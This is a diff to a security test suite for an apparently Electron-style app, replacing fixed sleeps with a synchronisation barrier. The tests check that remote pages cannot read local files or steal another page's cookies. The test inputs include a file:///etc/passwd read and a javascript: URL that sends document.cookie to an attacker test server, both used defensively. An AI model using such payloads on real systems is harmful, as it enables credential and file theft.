@@ -6,6 +6,7 @@
 import assert from 'node:assert/strict'
 import { test } from 'node:test'
 import { connectPage, isLocal, listTargets, startPage, testbed, until, within, x11 } from './harness.js'
+import { caughtUp } from './lib/barrier.js'
 
 const bed = testbed()
 const acl = (name) => `Command ${name} not allowed by ACL`
@@ -80,6 +81,7 @@ test('a server page and the windows it opens are refused every command and opera
 test('a server page reaches the local origin in no way, with no crafted address', async () => {
   const server = await bed.server({ '/tela': '<title>tela</title>', '/janela': '<title>janela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   // A saved server, so that there is something to steal or spoil.
   await page.evaluate(`localStorage.setItem('orvane-servidores', ${quoted(JSON.stringify([{ base: 'http://10.0.0.1:8080', papel: 'playout', apelido: 'estúdio' }]))})`)
   await openRemote(page, server, '/tela')
@@ -164,7 +166,7 @@ test('a server page reaches the local origin in no way, with no crafted address'
   await page.act('history.forward()')
   await page.waitForAddress('the server page again', (a) => a === server.url('/tela'))
   await page.evaluate(`(() => { for (let i = 0; i < 3; ++i) window.open(${quoted(crafted[1])}) })()`)
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  await caughtUp(page, await bed.display(), main)
   assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter(isLocal), [])
 
   // The saved list is as the start page left it.
@@ -237,6 +239,7 @@ test('huge and hostile document titles leave the windows working', async () => {
 test('a server page gets no file of the disk', async () => {
   const server = await bed.server({ '/tela': '<title>tela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   await openRemote(page, server, '/tela')
   const file = 'file:///etc/passwd'
   const outcome = await page.evaluate(`(async () => {
@@ -252,7 +255,7 @@ test('a server page gets no file of the disk', async () => {
     return { read, frame: frame && frame.includes('root:') }
   })()`)
   assert.deepEqual(outcome, { read: null, frame: null })
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  await caughtUp(page, await bed.display(), main)
   assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter((a) => a.startsWith('file:')), [])
 })
 
@@ -260,15 +263,21 @@ test("a server page cannot run script in another server's page through the windo
   const victim = await bed.server({ '/': '<title>vítima</title><script>document.cookie = "segredo=42"</script>' })
   const attacker = await bed.server({ '/tela': '<title>tela</title>' })
   const { app, page } = await bed.launch()
+  const main = await bed.mainWindow(app)
   await openRemote(page, attacker, '/tela')
   // The other server's root page shows in the window labelled "j"...
   await page.evaluate(`void window.open(${quoted(victim.url('/'))})`)
   await until("the other server's page to show", async () =>
     (await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
   // ...and a javascript: URL whose path has no letter asks for that window.
-  const steal = `javascript:/-/?fetch('${attacker.origin}/roubado?'+document.cookie):0`
+  const steal = `javascript:/-/?(window.tomada=1,fetch('${attacker.origin}/roubado?'+document.cookie)):0`
   await page.evaluate(`void window.open(${quoted(steal)})`)
-  await new Promise((resolve) => setTimeout(resolve, 2000))
+  // Once the application has handled the request, the other page has not run
+  // the script: a load of it would have reached that page before this look.
+  await caughtUp(page, await bed.display(), main)
+  const other = await connectPage(app.inspectorPort, { matches: (a) => a === victim.url('/'), what: "the other server's page" })
+  bed.own(async () => other.close())
+  assert.equal(await other.evaluate('typeof window.tomada'), 'undefined')
   assert.deepEqual(attacker.requestsTo('/roubado'), [])
   assert.ok((await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
 })
